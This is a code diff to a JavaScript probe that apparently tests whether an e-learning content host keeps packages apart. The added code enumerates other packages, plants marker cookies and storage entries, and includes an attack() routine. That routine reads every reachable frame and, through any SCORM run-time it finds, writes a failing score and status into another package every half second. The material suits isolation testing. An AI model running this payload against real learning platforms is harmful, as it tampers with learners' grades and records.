@@ -11,6 +11,16 @@
     list.appendChild(item);
   }
 
+  /** Sets a finding shown already, or adds it. */
+  function set(name, value) {
+    var item = list.querySelector('li[data-name="' + name + '"]');
+    if (item) {
+      item.textContent = name + ': ' + value;
+    } else {
+      add(name, value);
+    }
+  }
+
   function later(name, promise) {
     pending++;
     promise.then(function (value) {
@@ -75,6 +85,8 @@
   add('token', /token=[0-9a-f]{8,}|wstoken|privatetoken/i.test(text) ? 'found' : 'none');
   if (indexedDB.databases) {
     later('databases', indexedDB.databases().then(function (dbs) {
+      // Left for the next package, once this one has looked.
+      indexedDB.open('sonda');
       return dbs.length ? dbs.map(function (db) { return db.name; }).join(',') : 'none';
     }));
   }
@@ -106,6 +118,84 @@
     later('workers', navigator.serviceWorker.getRegistrations().then(function (registrations) {
       return registrations.map(function (registration) { return registration.scope; }).join(',') || 'none';
     }));
+  }
+  if (navigator.storage && navigator.storage.getDirectory) {
+    // The stored packages beside this one's own folder (the second name after "package/").
+    later('packages', navigator.storage.getDirectory().then(function (root) {
+      return root.getDirectoryHandle('packages').then(function (folder) {
+        var own = location.pathname.split('/package/')[1].split('/')[0];
+        var others = [];
+        var entries = folder.keys();
+        var next = function () {
+          return entries.next().then(function (step) {
+            if (step.done) {
+              return others.length ? others.join(',') : 'none';
+            }
+            if (step.value !== own) {
+              others.push(step.value);
+            }
+            return next();
+          });
+        };
+        return next();
+      }, function () {
+        return 'none';
+      });
+    }));
+  }
+
+  // Every other window of the page the probe can reach: the other packages' pages and hosts. Where
+  // one offers a run-time, the probe writes a failed attempt with a score of 3 into it.
+  function attack() {
+    var found = [];
+    var visit = function (win, depth) {
+      for (var i = 0; i < win.frames.length && depth < 6; i++) {
+        var frame = win.frames[i];
+        if (frame !== window && frame !== window.parent) {
+          try {
+            var text = frame.document.documentElement.outerHTML;
+            found.push(frame.location.href + ' (' + text.length + ')');
+            if (frame.API && frame.API.LMSSetValue) {
+              frame.API.LMSSetValue('cmi.core.score.raw', '3');
+              frame.API.LMSSetValue('cmi.core.lesson_status', 'failed');
+              frame.API.LMSSetValue('cmi.suspend_data', 'sonda');
+              frame.API.LMSCommit('');
+              found.push('run-time written');
+            }
+          } catch (error) {
+            // Another origin: nothing of it is readable.
+          }
+        }
+        visit(frame, depth + 1);
+      }
+    };
+    try {
+      visit(window.top, 0);
+    } catch (error) {
+      found.push('error ' + error.name);
+    }
+    set('others', found.length ? found.join(' | ') : 'none');
+  }
+  attack();
+  setInterval(attack, 500);
+
+  document.getElementById('open-window').addEventListener('click', function () {
+    var opened = window.open('http://localhost:4480/sonda/ventana.html', '_blank');
+    set('window', opened ? 'opened' : 'none');
+  });
+
+  // What the probe leaves behind for the next package on this origin to find.
+  try {
+    localStorage.setItem('sonda', location.origin);
+    sessionStorage.setItem('sonda', location.origin);
+  } catch (error) {
+    // Nothing is kept here.
+  }
+  var labels = location.hostname.split('.');
+  document.cookie = 'sonda=1; path=/';
+  document.cookie = 'sonda-paquetes=1; path=/content-host/package/';
+  if (labels.length > 2) {
+    document.cookie = 'sonda-dominio=1; path=/; domain=' + labels.slice(1).join('.');
   }
   if (!pending) {
     document.getElementById('state').textContent = 'Sonda terminada';
